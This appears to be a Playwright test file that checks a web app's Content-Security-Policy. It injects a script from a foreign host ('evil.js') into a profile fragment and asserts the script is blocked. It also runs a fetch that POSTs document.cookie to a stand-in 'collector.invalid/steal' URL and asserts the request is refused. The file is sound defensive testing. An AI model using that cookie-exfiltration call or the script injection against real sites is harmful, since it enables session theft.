// The pages' Content-Security-Policy in a real browser: a fragment's script
// from a host of its own never runs, and every screen works under the policy.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { readdirSync } from 'node:fs';
import type { Page } from '@playwright/test';
import { createMember, expect, signIn, test } from './helpers';

const NYC = { latitude: 40.7127753, longitude: -74.0059728, accuracy: 20 };
test.use({ geolocation: NYC, permissions: ['geolocation'] });

interface Violation {
  directive: string;
  blocked: string;
  page: string;
}

/** Every policy violation and page error of the tab, across its navigations. */
async function watch(page: Page): Promise<{ violations: Violation[]; errors: string[] }> {
  const violations: Violation[] = [];
  const errors: string[] = [];
  await page.exposeBinding('__reportViolation', (_src, v: Violation) => void violations.push(v));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      const report = (window as unknown as { __reportViolation(v: unknown): void }).__reportViolation;
      report({ directive: e.effectiveDirective, blocked: e.blockedURI, page: location.pathname });
    });
  });
  page.on('pageerror', (e) => errors.push(`${page.url()}: ${e.message}`));
  return { violations, errors };
}

/** A host that is not the app's: it serves a script and counts who asks for it. */
let foreign: { server: Server; origin: string; hits: string[] };
test.beforeAll(async () => {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.writeHead(200, { 'content-type': 'text/javascript', 'access-control-allow-origin': '*' });
    res.end("window.__foreign = 'ran';");
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  // "localhost" and its own port: another origin than the pages' 127.0.0.1.
  foreign = { server, origin: `http://localhost:${(server.address() as AddressInfo).port}`, hits };
});
test.afterAll(async () => {
  await new Promise((resolve) => foreign.server.close(resolve));
});

test('a fragment script from another host is blocked while its inline script runs', async ({ page, request }) => {
  const seen = await watch(page);
  const me = await createMember(request);
  await signIn(page, me.username);

  const evil = `${foreign.origin}/evil.js`;
  await page.route('**/api/app_profile.php*', async (route) => {
    const res = await route.fetch();
    const body = `${await res.text()}<script src="${evil}"></script><script>window.__inlineRan = (window.__inlineRan || 0) + 1;</script>`;
    await route.fulfill({ response: res, body });
  });
  await page.locator('#pinsF .guydiv').first().click();
  await expect(page.locator('#profileloaded')).toBeVisible();

  await expect.poll(() => page.evaluate(() => (window as unknown as { __inlineRan?: number }).__inlineRan)).toBe(1);
  expect(await page.evaluate(() => (window as unknown as { __foreign?: string }).__foreign)).toBeUndefined();
  expect(foreign.hits).toEqual([]);
  expect(seen.violations).toContainEqual(expect.objectContaining({ directive: 'script-src-elem', blocked: evil }));
});

test('a fragment cannot send what it finds to another host either', async ({ page, request }) => {
  const seen = await watch(page);
  const me = await createMember(request);
  await signIn(page, me.username);
  const outside = 'https://collector.invalid/steal';
  const result = await page.evaluate(async (url) => {
    try {
      await fetch(url, { method: 'POST', body: document.cookie });
      return 'sent';
    } catch {
      return 'refused';
    }
  }, outside);
  expect(result).toBe('refused');
  expect(seen.violations).toContainEqual(expect.objectContaining({ directive: 'connect-src', blocked: outside }));
});

// Every page of the build, so a new screen is covered as soon as it exists.
const PAGES = readdirSync('dist')
  .filter((f) => f.endsWith('.html') && f !== 'closed.html')
  .sort();

test('every screen starts under the policy without a violation', async ({ page, request }) => {
  test.setTimeout(120_000);
  expect(PAGES).toContain('index1.html');
  const seen = await watch(page);
  const me = await createMember(request);
  await signIn(page, me.username);
  // The main screen at work: the grid of men nearby, and a profile.
  await expect(page.locator('#pinsF .guydiv').first()).toBeVisible();
  await page.locator('#pinsF .guydiv').first().click();
  await expect(page.locator('#profileloaded')).toBeVisible();

  for (const file of PAGES) {
    await page.goto(file);
    // The page carries its settings: nothing to wait for but the page.
    await expect(page.locator('#korvel-settings')).toHaveCount(1);
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
    // Time for the screen's start requests and fragments.
    await page.waitForLoadState('networkidle');
    await expect(page.locator('.boot-error'), file).toHaveCount(0);
  }
  expect(seen.errors).toEqual([]);
  expect(seen.violations).toEqual([]);
});
